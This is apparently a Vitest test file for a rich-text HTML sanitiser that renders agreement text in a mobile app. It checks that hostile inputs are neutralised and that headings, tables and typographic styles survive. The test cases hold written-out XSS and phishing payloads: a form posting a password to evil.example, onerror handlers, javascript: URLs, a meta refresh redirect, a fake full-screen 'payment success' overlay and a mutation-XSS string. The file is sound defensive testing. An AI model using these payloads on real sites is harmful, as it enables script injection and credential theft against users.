// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeRichText } from './rich_text';

/**
 * Parses the sanitised string again through `innerHTML`, as `v-html` would, so the checks look at
 * the elements a browser builds from it and not at the text of the markup.
 */
function clean(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeRichText(html);
  return box;
}

/**
 * Upper case because `tagName` of an HTML element reads so; an SVG or MathML element keeps its
 * lower-case name and fails the check as well. The names are written out here, so a tag added to
 * the sanitiser's list fails until it is added here too.
 */
const TEXT_TAGS = new Set(
  (
    'H1 H2 H3 H4 H5 H6 P DIV SECTION ARTICLE BLOCKQUOTE PRE BR HR UL OL LI DL DT DD TABLE CAPTION COLGROUP COL ' +
    'THEAD TBODY TFOOT TR TH TD SPAN B STRONG I EM U S DEL INS SUB SUP SMALL MARK CODE A IMG'
  ).split(' '),
);

/** What must hold for any input: text markup only, inert, boxed in. */
function expectSafe(box: HTMLElement): void {
  for (const el of Array.from(box.querySelectorAll('*'))) {
    expect(TEXT_TAGS, el.outerHTML).toContain(el.tagName);
    for (const { name, value } of Array.from(el.attributes)) {
      // `class` and `id` are refused along with the address attributes, since either would let the
      // content pick up the app's own style rules.
      expect(['href', 'target', 'action', 'formaction', 'class', 'id', 'name', 'srcset']).not.toContain(name);
      expect(name).not.toMatch(/^on/);
      if (name === 'src') expect(value).toMatch(/^https?:\/\//);
      // The words are looked for anywhere in the value, so an input checked here must not use
      // `text-align:left`, although the sanitiser keeps that property.
      if (name === 'style') expect(value).not.toMatch(/position|top|left|inset|z-index|url|transform|width/i);
    }
  }
}

describe('sanitizeRichText', () => {
  // The last column is the exact text that remains. Dropped controls leave their contents behind:
  // the button gives 提交, the option "a" and the textarea "t", hence 提交at. Contents of scripts,
  // style sheets, frames, SVG and MathML go with their element.
  it.each([
    [
      'a form that posts a password elsewhere',
      '<form action="https://evil.example/s" method="post"><input type="password" name="pw">' +
        '<button formaction="https://evil.example/b">提交</button><select><option>a</option></select>' +
        '<textarea>t</textarea></form>',
      '提交at',
    ],
    ['a style sheet that hides the tab bar', '<style>.van-tabbar{display:none}</style><p>正文</p>', '正文'],
    [
      'a fixed full-screen fake success',
      '<div style="position:fixed;inset:0;z-index:9999;top:0;left:0;width:100vw">支付成功</div>',
      '支付成功',
    ],
    ['a class of the app that is fixed', '<div class="van-overlay" id="app" name="x">遮罩</div>', '遮罩'],
    [
      'event handlers',
      '<img src="https://img.example.com/a.png" onerror="alert(1)"><p onclick="x()">点</p>',
      '点',
    ],
    ['script', '<script>localStorage.clear()</script><p>x</p>', 'x'],
    [
      'a top-navigating link',
      '<a href="https://evil.example" target="_top">链接</a><a href="javascript:alert(1)">j</a>',
      '链接j',
    ],
    [
      'frames, objects and documents',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">' +
        '<svg><a href="#"><text>s</text></a></svg><math><mi>m</mi></math><p>ok</p>',
      'ok',
    ],
    [
      'page-level tags',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">' +
        '<link rel="stylesheet" href="https://evil.example/a.css"><p>ok</p>',
      'ok',
    ],
    [
      'pictures that are not http(s) or are relative',
      '<img src="javascript:alert(1)"><img src="data:image/svg+xml,<svg onload=alert(1)>"><img src="/api/x">' +
        '<img srcset="https://evil.example/a.png 1x">',
      '',
    ],
    ['a background picture', '<p style="background-image:url(https://evil.example/t.png)">p</p>', 'p'],
    ['a mutation trick', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', '">'],
  ])('%s is made inert', (_name, html, text) => {
    const box = clean(html);
    expectSafe(box);
    expect(box.textContent).toBe(text);
  });

  it('keeps the markup of an agreement: headings, lists, tables, emphasis and http(s) pictures', () => {
    // Compared as a string, so the input must already be written the way a browser serialises it:
    // quoted attributes, an explicit <tbody>, no closing slash on <br>. It has no `style`, because
    // `filterStyle` rewrites "color:red" as "color: red".
    const html =
      '<h2>第一条</h2><p>甲方<strong>应当</strong><em>按时</em>付款。<br>说明</p>' +
      '<ol><li>一</li><li>二</li></ol><ul><li>项</li></ul>' +
      '<table><thead><tr><th colspan="2">费用</th></tr></thead><tbody><tr><td>押金</td><td rowspan="1">¥100</td></tr></tbody></table>' +
      '<img src="https://img.example.com/a.png" alt="图"><img src="http://img.example.com/b.png">';
    expect(sanitizeRichText(html)).toBe(html);
  });

  it('keeps typographic styles and drops the rest of a style', () => {
    const box = clean(
      '<p style="text-align:center;color:red;position:absolute;top:0;font-weight:bold">居中</p>' +
        '<span style="position:fixed">x</span>',
    );
    expectSafe(box);
    const p = box.querySelector('p')!;
    expect(p.style.textAlign).toBe('center');
    expect(p.style.color).toBe('red');
    expect(p.style.fontWeight).toBe('bold');
    // With no declaration left the attribute itself is removed, not kept empty.
    expect(box.querySelector('span')!.hasAttribute('style')).toBe(false);
  });

  it('links keep their text without an address', () => {
    const a = clean('<a href="https://example.com/terms" target="_blank">条款</a>').querySelector('a')!;
    expect(a.textContent).toBe('条款');
    // Neither `href` nor `target` is an allowed attribute, while the tag itself is, so a bare <a>
    // remains.
    expect(a.attributes).toHaveLength(0);
  });

  it.each([undefined, null, ''])('%s gives the empty text', (v) => {
    expect(sanitizeRichText(v)).toBe('');
  });
});
